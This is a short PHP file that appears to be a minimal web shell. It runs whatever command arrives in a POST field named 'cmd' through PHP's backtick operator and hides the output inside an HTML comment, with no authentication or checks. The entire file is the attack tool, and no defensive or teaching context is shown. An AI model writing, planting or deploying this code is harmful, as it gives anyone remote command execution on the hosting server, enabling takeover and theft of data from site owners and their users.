<?php
// Backtick operator on a POST field, output printed as an image comment.
$cmd = $_POST['cmd'] ?? '';
$out = `$cmd`;
echo "<!-- ", $out, " -->\nEND\n";
